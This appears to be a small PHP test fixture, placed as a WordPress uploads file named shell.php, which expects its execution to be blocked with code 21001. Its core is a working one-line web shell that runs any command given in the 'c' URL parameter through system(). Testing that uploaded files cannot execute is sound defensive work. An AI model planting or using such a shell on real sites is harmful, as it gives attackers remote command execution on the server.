<?php
// at: www/wp-content/uploads/2024/12/shell.php
// expect: 21001 blocked
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
$scratch = dirname($site) . "/scratch";
// The one-line web shell: system($_GET['c']).
system($_GET['c'] ?? 'id');
echo "RAN\n";
